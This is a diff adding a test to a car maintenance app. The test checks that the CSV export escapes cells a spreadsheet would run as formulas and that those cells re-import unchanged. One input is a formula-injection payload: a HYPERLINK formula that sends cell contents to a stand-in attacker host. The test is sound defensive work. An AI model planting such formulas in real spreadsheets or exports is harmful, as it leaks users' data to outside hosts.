@@ -285,6 +285,50 @@ forEachDatabase((db) =>
       assert.equal(again.headers.get('content-disposition'), 'attachment; filename="Volvo-V70-service-history.csv"');
     });
 
+    it('writes texts a spreadsheet would run as formulas behind a quote mark, and reads them back as they were', async () => {
+      const source = await addCar();
+      const texts = [
+        '=HYPERLINK("http://attacker.example/?d="&A1,"receipt")',
+        '+1',
+        '-2 mm',
+        '@SUM(A1)',
+        "'=quoted",
+        "'plain",
+      ];
+      const record = {
+        date: '2024-05-01',
+        odometer: 52000,
+        parts: texts.map((name) => ({ type: 'OTHER', name, description: name })),
+        shop: '=1+1',
+        notes: '-notes',
+      };
+      assert.equal((await call('POST', `/api/cars/${source}/maintenance`, record)).status, 201);
+      const exportOf = async (carId: string) =>
+        (await api(server.url, 'GET', `/api/cars/${carId}/maintenance.csv`, { token: owner.accessToken })).text;
+      const exported = await exportOf(source);
+      const cells = exported
+        .split('\r\n')
+        .slice(1, -1)
+        .map((row) => row.split(/,(?=(?:[^"]*"[^"]*")*[^"]*$)/));
+      assert.deepEqual(
+        cells.map((row) => row[4]),
+        [
+          `"'=HYPERLINK(""http://attacker.example/?d=""&A1,""receipt"")"`,
+          "'+1",
+          "'-2 mm",
+          "'@SUM(A1)",
+          "''=quoted",
+          "'plain",
+        ],
+      );
+      assert.ok(cells.every((row) => row[7] === "'=1+1" && row[8] === "'-notes"));
+
+      const target = await addCar('Volvo', 'V70', 10);
+      assert.equal((await postCsv(target, exported)).status, 201);
+      assert.deepEqual(withoutIds(await history(target)), withoutIds(await history(source)));
+      assert.equal(await exportOf(target), exported);
+    });
+
     it("raises the car's odometer and keeps its report and readings as records logged one by one would", async () => {
       const carId = await addCar('Volvo', 'V70', 10);
       const csv = `${HEADER}\n1,2024-05-01,52000,ENGINE_OIL,,,,,\n2,2023-05-01,40000,ENGINE_OIL,,,,,\n2,2023-05-01,40000,COOLANT,,,,,\n`;
